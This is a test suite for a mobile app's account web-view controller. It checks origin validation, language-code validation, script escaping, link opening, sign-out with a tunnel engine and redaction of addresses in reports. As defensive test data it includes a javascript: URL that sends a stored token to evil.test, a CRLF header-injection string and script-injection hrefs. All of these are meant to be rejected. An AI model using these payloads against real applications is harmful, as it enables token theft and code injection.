/*
 * Drives an AccountController against a fake platform and checks what comes out of it: controller
 * state, page address and set-up, and what the fake records, such as alerts, opened addresses,
 * stop calls and breadcrumbs. A typical case seeds the fake's store, builds the controller through
 * focused(), which runs one complete focus, then feeds it a page message or a load event and lets
 * pending work run before reading the results. Store entries and replies that a focus is to read
 * must be in place before it. The clock is pinned for each test, so due times and waits are exact.
 */
import { advance, createFakePlatform, flush, type FakePlatform } from '@test/fakes/platform';
import { AccountController } from '../accountController';
import { pageSandbox } from './pageRunner';

const H5 = 'https://store.example.com';
const URLS = {
  api: 'https://api.example.com',
  h5: H5,
  help: 'https://support.example.com',
  active: true,
};
const USER = { email: 'demo@orvane.test' };
/**
 * Midnight UTC on 1 January 2026, the time the fake clock starts from. The affiliate test's expiry
 * text follows from it: NOW + 86400000 ms is one day later, Fri, 02 Jan 2026 00:00:00 GMT.
 */
const NOW = Date.UTC(2026, 0, 1);

/**
 * Starts as a signed-in English user whose profile request succeeds. The store gets no language
 * list, affiliate record or tunnel record; a test that depends on one adds it before the step that
 * uses it.
 */
function setUp(): FakePlatform {
  const platform = createFakePlatform();
  // initAsync: false makes i18next set the language before init returns, so the promise can be
  // dropped. i18next gives back the key for a text it lacks, which is why an alert title can be
  // compared with a key such as web_view_load_fail.
  void platform.i18n.init({ lng: 'en', resources: {}, initAsync: false, keySeparator: false });
  platform.store.data.set('@urls', JSON.stringify(URLS));
  platform.store.data.set('@token', 'tok-1');
  platform.store.data.set('@lang', 'en');
  platform.http.ok('GET', '/user', USER);
  return platform;
}

/**
 * Returns a controller that is still focused and whose first load has had its pending work
 * flushed, so a test can post messages straight away. While a test holds the clearing of web data,
 * the page is still released at this point.
 */
async function focused(platform: FakePlatform, webUrl = '/account') {
  const controller = new AccountController(platform, { webUrl });
  controller.focus();
  await flush(50);
  return controller;
}

/**
 * A string goes out as it stands, which lets a test send text that is not JSON; other values are
 * serialised first. Serialising drops fields that are undefined, so such a field arrives as
 * missing. The url is the sender's address, which decides whether the controller acts on the
 * message.
 */
function post(controller: AccountController, message: unknown, url = `${H5}/account`) {
  controller.onMessage({
    data: typeof message === 'string' ? message : JSON.stringify(message),
    url,
  });
}

beforeEach(() => {
  jest.useFakeTimers({ now: NOW });
});
afterEach(() => jest.useRealTimers());

describe('account focus', () => {
  it('shows the signed-in page and hides the tab bar', async () => {
    const platform = setUp();
    const controller = await focused(platform);
    expect(controller.getState()).toMatchObject({
      loading: false,
      currentUser: USER,
      tabBarHidden: true,
      token: 'tok-1',
      lang: 'en',
    });
    expect(controller.pageAddress).toBe(`${H5}/account`);
  });

  // The last column is the number of alerts. A well-formed reply that denies success clears the
  // user silently, while a status of 500 clears the user and raises one alert.
  it.each([
    ['a reply without success', { body: { success: false, results: null, code: 200 } }, 0],
    ['a server error', { status: 500, body: 'oops' }, 1],
  ])('after %s shows the signed-out view', async (_name, reply, alerts) => {
    const platform = setUp();
    const controller = await focused(platform);
    // Replaced only after the first focus has filled in the user, so a null user below shows that
    // the second focus cleared it and not that it was never loaded.
    platform.http.on('GET', '/user', reply);
    controller.focus();
    await flush(50);
    expect(controller.getState()).toMatchObject({
      currentUser: null,
      tabBarHidden: false,
      loading: false,
    });
    expect(platform.alert.titles()).toHaveLength(alerts);
  });

  // Without a reply nothing is known about the sign-in, so the user and the hidden tab bar stay as
  // they were, and the failure shows as an alert. A status of 500 differs: that reply did arrive,
  // and it ends in the signed-out view.
  it('keeps the signed-in view when no reply reached the app', async () => {
    const platform = setUp();
    const controller = await focused(platform);
    platform.http.on('GET', '/user', 'network-error');
    controller.focus();
    await flush(50);
    expect(platform.alert.titles()).toEqual(['web_view_load_fail']);
    expect(controller.getState()).toMatchObject({
      currentUser: USER,
      tabBarHidden: true,
      loading: false,
    });
  });

  // Validity is judged against the pinned clock: a due time of NOW - 1 is one millisecond past and
  // gives no cookie, one a day ahead gives one. The second controller shares the platform and
  // picks up the replaced record through its own focus.
  it('puts only a still valid affiliate record into the page set-up', async () => {
    const platform = setUp();
    platform.store.data.set(
      '@affiliate',
      JSON.stringify({ user_affiliate_id: 'aff42', due_time: NOW - 1 }),
    );
    const expired = await focused(platform);
    expect(expired.pageSetup.cookies).toEqual([]);

    platform.store.data.set(
      '@affiliate',
      JSON.stringify({ user_affiliate_id: 'aff42', due_time: NOW + 86400000 }),
    );
    const valid = await focused(platform);
    // The record names no referrer, so one cookie is expected and not two.
    expect(valid.pageSetup.cookies).toEqual([
      'user_affiliate_id=aff42;path=/;expires=Fri, 02 Jan 2026 00:00:00 GMT',
    ]);
    expect(valid.pageSetup.storage).toEqual([
      { key: '@lang', value: 'en' },
      { key: '@token', value: 'tok-1' },
    ]);
  });

  it.each([
    ['/account/devices', `${H5}/account/devices`],
    ['@evil.test/steal', `${H5}/account`],
    ['//evil.test/steal', `${H5}/account`],
    ['.evil.test/steal', `${H5}/account`],
  ])(
    'for the link path %s shows %s with the set-up of the account origin',
    async (webUrl, address) => {
      const platform = setUp();
      const controller = await focused(platform, webUrl);
      expect(controller.pageAddress).toBe(address);
      // The set-up carries the token, so its origin must stay the account origin whatever the link
      // path was.
      expect(controller.pageSetup.trustedOrigin).toBe(H5);
    },
  );
});

describe('account page messages', () => {
  // The limit lies between 49 and 50: version 49 shows the fallback, 50 does not. A version of
  // null or 0, or one that is missing, counts as unknown and shows the fallback too.
  it.each([
    [49, true],
    [50, false],
    [120, false],
    [null, true],
    [0, true],
    [undefined, true],
  ])('a capability report with Chromium %s shows the fallback: %s', async (version, fallback) => {
    const platform = setUp();
    const controller = await focused(platform);
    post(controller, {
      type: 'webview_capability',
      data: { userAgent: 'UA', chromiumVersion: version },
    });
    expect(controller.getState().capabilityFallback).toBe(fallback);
  });

  it('shows the capability report as a diagnostic with a copy button in debug mode', async () => {
    const platform = setUp();
    platform.store.data.set('@debug', '1');
    const controller = await focused(platform);
    // Kept in a variable because the notice and the copied text must both equal this report's
    // JSON, character for character.
    const message = { type: 'webview_capability', data: { userAgent: 'UA', chromiumVersion: 99 } };
    post(controller, message);
    await flush();
    const notice = platform.alert.last();
    expect(notice).toMatchObject({ title: 'WebView', message: JSON.stringify(message) });
    platform.alert.press(notice);
    await flush();
    expect(platform.clipboardTexts).toEqual([JSON.stringify(message)]);
  });

  it('changes the app language to one the service offers, and later page loads carry it', async () => {
    const platform = setUp();
    platform.store.data.set(
      '@languages',
      JSON.stringify([
        { code: 'en', label: 'English' },
        { code: 'zh_cn', label: '简体中文' },
      ]),
    );
    const controller = await focused(platform);
    // Codes of the right shape that the service does not offer change nothing.
    for (const code of ['xx', 'zh_tw', 'en-US'])
      post(controller, { type: 'change_lang', data: code });
    await flush();
    expect(platform.i18n.language).toBe('en');
    expect(controller.getState().lang).toBe('en');

    // This code is on the stored list, so it passes where the three before it did not, and it must
    // reach i18n, the controller's state and the page set-up alike.
    post(controller, { type: 'change_lang', data: 'zh_cn' });
    await flush();
    expect(platform.i18n.language).toBe('zh_cn');
    expect(controller.getState().lang).toBe('zh_cn');
    expect(controller.pageSetup.storage[0]).toEqual({ key: '@lang', value: 'zh_cn' });
  });

  // With no stored list to compare with, the shape of the code alone decides: the text with a line
  // break is refused, while 'zh_cn' is accepted unchecked against any list.
  it('takes a well-formed code from the page while no language list is stored', async () => {
    const platform = setUp();
    const controller = await focused(platform);
    post(controller, { type: 'change_lang', data: 'en\r\nX-Evil: 1' });
    await flush();
    expect(platform.i18n.language).toBe('en');
    post(controller, { type: 'change_lang', data: 'zh_cn' });
    await flush();
    expect(platform.i18n.language).toBe('zh_cn');
    expect(controller.getState().lang).toBe('zh_cn');
  });

  it('lets its page go while out of sight and loads it afresh on the next focus', async () => {
    const platform = setUp();
    const controller = await focused(platform);
    expect(controller.getState().pageReleased).toBe(false);
    controller.blur();
    expect(controller.getState().pageReleased).toBe(true);
    controller.focus();
    // Read before any pending work runs: focus() only starts the load, so the old page must still
    // be gone and the spinner up. Both flags turn once the load has finished.
    expect(controller.getState()).toMatchObject({ pageReleased: true, loading: true });
    await flush();
    expect(controller.getState()).toMatchObject({ pageReleased: false, loading: false });
  });

  it('navigates the page through a script that keeps the address intact', async () => {
    const platform = setUp();
    const controller = await focused(platform);
    const scripts: string[] = [];
    controller.bindPage({ injectJavaScript: (script) => scripts.push(script) });
    // Holds a double quote, a real line feed, a single quote and a comment opener. Pasted
    // unescaped into a script, these would end the string literal early and let the rest run as
    // code.
    const href = `${H5}/account/devices?name="x"\n';alert(1);//`;
    post(controller, { type: '$$router_link', data: { href } });
    expect(scripts).toHaveLength(1);
    const page = pageSandbox();
    page.run(scripts[0]);
    // The sandbox's location is a plain object, so href keeps exactly the string assigned to it; a
    // browser would normalise it.
    expect(page.window.location.href).toBe(href);
  });

  // Each address differs from the account origin in scheme or host. The third merely begins with
  // the account origin's text, so a prefix comparison would let it through; the fourth has the
  // right host but http in place of https.
  it.each([
    'javascript:fetch("https://evil.test/?"+localStorage.token)',
    'https://evil.test/phish',
    `${H5}.evil.test/account`,
    'http://store.example.com/account',
    'intent://x#Intent;end',
  ])('does not navigate the page to %s', async (href) => {
    const platform = setUp();
    const controller = await focused(platform);
    const scripts: string[] = [];
    controller.bindPage({ injectJavaScript: (script) => scripts.push(script) });
    post(controller, { type: '$$router_link', data: { href } });
    // The check falls before any script is built: the bound page receives nothing at all, not even
    // a harmless script.
    expect(scripts).toEqual([]);
  });

  // Addresses the page opens in a new window go out only as http or https. A mailto address is
  // refused on this path, although an open_external message may carry one.
  it.each([
    ['https://pay.example.com/checkout', true],
    ['http://example.com/', true],
    ['mailto:support@orvane.test', false],
    ['javascript:alert(1)', false],
    ['intent://scan/#Intent;scheme=zxing;end', false],
  ])('sends a link to a new window for %s to the system browser: %s', async (address, opened) => {
    const platform = setUp();
    const controller = await focused(platform);
    controller.onOpenWindow(address);
    await flush();
    expect(platform.openedUrls).toEqual(opened ? [address] : []);
  });

  // Unlike a new window, this message may also open a mailto address, provided it names a
  // recipient: a bare 'mailto:' is refused, and so is a value that is not a string.
  it.each([
    ['https://pay.example.com/checkout', true],
    ['http://example.com/', true],
    ['javascript:alert(1)', false],
    ['intent://scan/#Intent;scheme=zxing;end', false],
    ['file:///data/data/app/secret', false],
    ['mailto:support@orvane.test', true],
    ['mailto:', false],
    [42, false],
  ])('opens %s outside the app: %s', async (address, opened) => {
    const platform = setUp();
    const controller = await focused(platform);
    post(controller, { type: 'open_external', data: address });
    await flush();
    expect(platform.openedUrls).toEqual(opened ? [address] : []);
  });

  // Some rows name a known type but lack the data it needs, so recognising the type is not enough
  // to act. The bare text 'logout' must not pass for the command of that name, which the token
  // check at the end would show.
  it.each([
    ['text that is not JSON', 'logout'],
    ['an unknown type', { type: 'close_window' }],
    ['a capability report without data', { type: 'webview_capability' }],
    ['a navigation without href', { type: '$$router_link', data: {} }],
    ['a navigation without data', { type: '$$router_link' }],
    ['a language change without a code', { type: 'change_lang' }],
    ['a language change with a broken code', { type: 'change_lang', data: 'en\r\nX-Evil: 1' }],
    ['an address to open without data', { type: 'open_external' }],
  ])('ignores %s', async (_name, message) => {
    const platform = setUp();
    const controller = await focused(platform);
    const scripts: string[] = [];
    controller.bindPage({ injectJavaScript: (script) => scripts.push(script) });
    // The complete state is compared afterwards, so a change in a field this test does not name
    // would show as well.
    const before = controller.getState();
    post(controller, message);
    await flush();
    expect(controller.getState()).toEqual(before);
    expect(platform.i18n.language).toBe('en');
    expect(scripts).toEqual([]);
    expect(platform.openedUrls).toEqual([]);
    expect(platform.store.data.get('@token')).toBe('tok-1');
  });

  it.each([
    ['another origin', 'https://evil.test/account'],
    ['a look-alike host', 'https://store.example.com.evil.test/'],
    ['another scheme', 'http://store.example.com/account'],
    ['no address', ''],
  ])('acts on no message from %s', async (_name, url) => {
    const platform = setUp();
    // A sign-out with a stopped tunnel calls no stop anyway, so with a stopped engine the zero
    // stop count at the end would prove little.
    platform.engine.status = 'Started';
    const controller = await focused(platform);
    // Sent from the account origin, these would take effect: the token would go, 'zh_cn' would be
    // accepted as no language list is stored, the address would open, and Chromium 1 would show
    // the fallback. The sender's address is what makes the difference here.
    for (const message of [
      { type: 'logout' },
      { type: 'change_lang', data: 'zh_cn' },
      { type: 'open_external', data: 'https://pay.example.com/' },
      { type: 'webview_capability', data: { chromiumVersion: 1 } },
    ]) {
      post(controller, message, url);
    }
    await flush();
    expect(platform.store.data.get('@token')).toBe('tok-1');
    expect(platform.i18n.language).toBe('en');
    expect(platform.openedUrls).toEqual([]);
    expect(controller.getState().capabilityFallback).toBe(false);
    expect(platform.engine.count('stop')).toBe(0);
  });
});

describe('sign-out from the account page', () => {
  // Only the status varies between uses. The other fields are there so that a test can see whether
  // a status update leaves them alone, as it does with selected_server.
  function tunnelRecord(status: string) {
    return JSON.stringify({
      routing_mode: 'rule',
      servers: [],
      selected_server: 3,
      status,
      start_time: 5,
      clash_api: '127.0.0.1:9090',
      clash_token: 's',
    });
  }

  it('shows the signed-out view at once while the tunnel is stopped', async () => {
    const platform = setUp();
    const controller = await focused(platform);
    // The focus has already cleared the web data once, so the sign-out is measured as one more
    // than this count and not as a total.
    const clears = platform.webData.clears;
    post(controller, { type: 'logout' });
    await flush();
    expect(platform.store.data.has('@token')).toBe(false);
    // The web views' storage and cookies go with the sign-in.
    expect(platform.webData.clears).toBe(clears + 1);
    expect(controller.getState()).toMatchObject({
      loading: false,
      currentUser: null,
      tabBarHidden: false,
    });
    expect(platform.engine.count('stop')).toBe(0);
  });

  it('stops a running tunnel and keeps the spinner until the engine reports it stopped', async () => {
    const platform = setUp();
    platform.store.data.set('@singBoxConfig', tunnelRecord('Started'));
    platform.engine.status = 'Started';
    // The test moves the engine's status by hand from here, first to Stopping and then to Stopped,
    // so that each stage of the wait can be looked at on its own.
    platform.engine.statusAfterStop = null;
    const controller = await focused(platform);
    post(controller, { type: 'logout' });
    await flush();
    expect(platform.engine.count('stop')).toBe(1);
    // The stored record turns to Stopping as soon as the stop is requested, before the engine has
    // reported anything of the kind.
    expect(platform.store.json<{ status: string }>('@singBoxConfig')?.status).toBe('Stopping');
    // The user goes at once; only the spinner waits for the engine.
    expect(controller.getState()).toMatchObject({ loading: true, currentUser: null });

    platform.engine.status = 'Stopping';
    // Three seconds in Stopping must not end the wait. After the change to Stopped, one more
    // second has to be enough for the controller to notice it.
    await advance(3000);
    expect(controller.getState().loading).toBe(true);
    platform.engine.status = 'Stopped';
    await advance(1000);
    expect(controller.getState().loading).toBe(false);
    // The final write updates the stored record in place of starting a new one: the selected
    // server is still 3.
    expect(platform.store.json('@singBoxConfig')).toMatchObject({
      status: 'Stopped',
      selected_server: 3,
    });
  });
});

describe('account page views', () => {
  it("shows a page view only once the web views' storage and cookies are cleared", async () => {
    const platform = setUp();
    platform.webData.hold = true;
    const controller = await focused(platform);
    expect(platform.webData.clears).toBe(1);
    // The account data is in, so loading is false, yet the view is held back. The two flags are
    // independent, and a screen that looked at loading alone would show a view over data from an
    // earlier session.
    expect(controller.getState()).toMatchObject({ loading: false, pageReleased: true });
    platform.webData.release();
    await flush();
    expect(controller.getState().pageReleased).toBe(false);

    // A reload makes a new view, which starts from cleared data too.
    platform.webData.hold = true;
    controller.reload();
    // Checked without a flush: reload() must take the old view away in the same step that raises
    // reloadKey, or the new view could start before its clear has ended.
    expect(controller.getState()).toMatchObject({ reloadKey: 1, pageReleased: true });
    expect(platform.webData.clears).toBe(2);
    platform.webData.release();
    await flush();
    expect(controller.getState().pageReleased).toBe(false);
  });

  // The clear outlives the blur here. Its completion must look at whether the screen still has
  // focus, or a page would come up on a hidden screen.
  it('shows no view when the screen lost focus before the clear ended', async () => {
    const platform = setUp();
    platform.webData.hold = true;
    const controller = await focused(platform);
    controller.blur();
    platform.webData.release();
    await flush();
    expect(controller.getState().pageReleased).toBe(true);
  });

  // Clearing is a step before the page, not a condition for it: a failure is logged and the view
  // is shown, since waiting for a success would leave the screen empty.
  it('still shows the page when the clear failed, and says so on the console', async () => {
    const platform = setUp();
    platform.webData.failure = new Error('no web view provider');
    const controller = await focused(platform);
    expect(controller.getState().pageReleased).toBe(false);
    expect(platform.log.texts('error').join('\n')).toContain('no web view provider');
  });
});

describe('account page loads', () => {
  it('reports addresses without their query and fragment', async () => {
    const platform = setUp();
    const controller = await focused(platform);
    // Carries a token, an encoded e-mail address and a fragment, each easy to spot in the reports.
    // The three handlers called next must cut the address down to origin and path.
    const url = `${H5}/account/orders?token=tok-1&email=a%40b.test#receipt`;
    controller.onLoadEnd({ url, loading: false });
    controller.onLoadError({ url, description: 'net::ERR_FAILED', code: -1 });
    controller.onHttpError({ url, statusCode: 500 });
    const reported = JSON.stringify([
      platform.breadcrumbs,
      platform.exceptions.map((e) => [String(e.error), e.extra]),
    ]);
    // Without this check, reports that held no address at all would pass the negative one below.
    expect(reported).toContain(`${H5}/account/orders`);
    expect(reported).not.toMatch(/tok-1|a%40b|receipt/);
  });

  it('reports each load event and shows the error view until a reload', async () => {
    const platform = setUp();
    const controller = await focused(platform);
    controller.onLoadStart();
    // A load end that still says loading: true is reported as 'Success: No', and the one with
    // false as 'Success: Yes'. Neither raises an exception.
    controller.onLoadEnd({ url: `${H5}/account`, loading: true });
    controller.onLoadEnd({ url: `${H5}/account`, loading: false });
    controller.onLoadError({
      url: `${H5}/account`,
      description: 'net::ERR_NAME_NOT_RESOLVED',
      code: -2,
    });
    expect(controller.getState().loadFailed).toBe(true);
    controller.onHttpError({ url: `${H5}/account`, statusCode: 502 });

    // Compared as one list, so order and number count too: five events give five breadcrumbs,
    // while only the two failures also appear as exceptions.
    expect(platform.breadcrumbs).toEqual([
      { category: 'webview', level: 'info', message: 'Started loading WebView' },
      {
        category: 'webview',
        level: 'info',
        message: `WebView load ended: ${H5}/account, Success: No`,
      },
      {
        category: 'webview',
        level: 'info',
        message: `WebView load ended: ${H5}/account, Success: Yes`,
      },
      {
        category: 'webview',
        level: 'error',
        message: `Failed to load URL: ${H5}/account`,
        data: { code: -2, description: 'net::ERR_NAME_NOT_RESOLVED' },
      },
      {
        category: 'webview',
        level: 'error',
        message: `HTTP error on URL: ${H5}/account`,
        data: { statusCode: 502 },
      },
    ]);
    expect(platform.exceptions.map((e) => [String(e.error), e.extra])).toEqual([
      [
        `Error: WebView failed to load URL: ${H5}/account, Error: net::ERR_NAME_NOT_RESOLVED, Code: -2`,
        { url: `${H5}/account`, code: -2, description: 'net::ERR_NAME_NOT_RESOLVED' },
      ],
      [
        `Error: WebView HTTP error: ${H5}/account, Status: 502`,
        { url: `${H5}/account`, statusCode: 502 },
      ],
    ]);

    controller.reload();
    expect(controller.getState()).toMatchObject({ loadFailed: false, reloadKey: 1 });
    // Whatever this late error leaves behind, the next load start must put loadFailed back to
    // false, so an earlier failure cannot cover a page that is loading again.
    controller.onHttpError({ url: `${H5}/account`, statusCode: 500 });
    controller.onLoadStart();
    expect(controller.getState().loadFailed).toBe(false);
  });
});
